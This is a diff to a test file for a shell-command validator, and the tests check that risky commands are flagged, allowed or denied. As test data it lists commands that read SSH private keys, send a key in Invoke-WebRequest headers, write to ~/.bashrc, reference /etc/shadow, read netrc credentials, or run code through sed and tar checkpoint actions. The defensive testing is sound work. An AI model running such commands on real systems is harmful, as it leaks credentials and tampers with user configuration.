@@ -68,6 +68,8 @@ describe('rights, runners, transfers and copies by each of their choices', () =>
     ['linux', 'sed "p;e id" x.txt', T.codeOption('sed', 'p;e id')],
     ['linux', 'sed "r ~/.ssh/id_rsa " x.txt', T.secretRead('"~/.ssh/id_rsa"')],
     ['linux', 'sed "s/a/b/w ~/.bashrc " x.txt', T.protectedWrite('~/.bashrc')],
+    ['linux', 'sed "s/a/b/gpw ~/.bashrc" x.txt', T.protectedWrite('~/.bashrc')],
+    ['linux', 'sed "s/a/b/gw~/.bashrc" x.txt', T.protectedWrite('~/.bashrc')],
     // PowerShell and Windows transfers.
     ['win32', 'Invoke-WebRequest https://x.test -Headers ~/.ssh/id_rsa', T.secretRead('"~/.ssh/id_rsa"')],
     ['win32', 'bitsadmin /upload', T.upload('bitsadmin', '')],
@@ -119,11 +121,16 @@ describe('rights, runners, transfers and copies by each of their choices', () =>
     ['linux', 'sed "$S" x.txt', 'warn', { unreadable: true }],
     ['linux', 'sed "s/a/b/w out.txt" x.txt', 'allow', { writes: true, staysInside: true }],
     ['linux', 'sed "r notes.txt" x.txt', 'allow', { writes: false }],
+    ['linux', 'sed -i s/a/b/ *.txt', 'warn', { writes: true, staysInside: true }],
     // curl: options without their value, an address sent, a URL that names a file inside it.
     ['linux', 'curl https://x.test -o', 'allow', { writes: true }],
     ['linux', 'curl --data-urlencode "q=me@x.test" https://x.test', 'allow', {}],
     ['linux', 'curl --url https://x.test', 'allow', {}],
     ['linux', 'curl "https://x.test/?u=file:///etc/shadow"', 'allow', {}],
+    ['linux', 'curl https://x.test/.ssh/id_rsa', 'allow', {}],
+    ['linux', 'wget https://x.test/.env', 'allow', {}],
+    ['linux', 'curl -n https://x.test', 'deny', { readsSecret: true }],
+    ['linux', 'tar --checkpoint-action=exec=make -cf a.tar src', 'deny', { runs: ['tar', 'sh', 'make'] }],
     // Installers by their global options, registry names that only contain an archive ending.
     ['linux', 'npm --yes install lodash', 'allow', {}],
     ['linux', 'pip --quiet install requests', 'allow', {}],
@@ -161,6 +168,14 @@ describe('rights, runners, transfers and copies by each of their choices', () =>
     ['linux', 'git clone -c frob.x=1 https://x.test/r', [T.unknownOption('git', '-c frob.x')]],
   ])('on %s, %j warns exactly %j', (platform, command, warnings) => {
     expect(new CommandValidator({ platform }).validate(command).warnings).toEqual(warnings);
+  });
+
+  // Words of interpreter code with no path in them are no file names.
+  it.each<[string, object[], string[]]>([
+    ["open('id_rsa')", [], ['id_rsa']],
+    ["x = 'credentials'", [], ['credentials']],
+  ])('interpreter code %j', (code, outcomes, runs) => {
+    expect(codeOutcomes(code)).toEqual({ outcomes, runs, readsSecret: false });
   });
 });
 
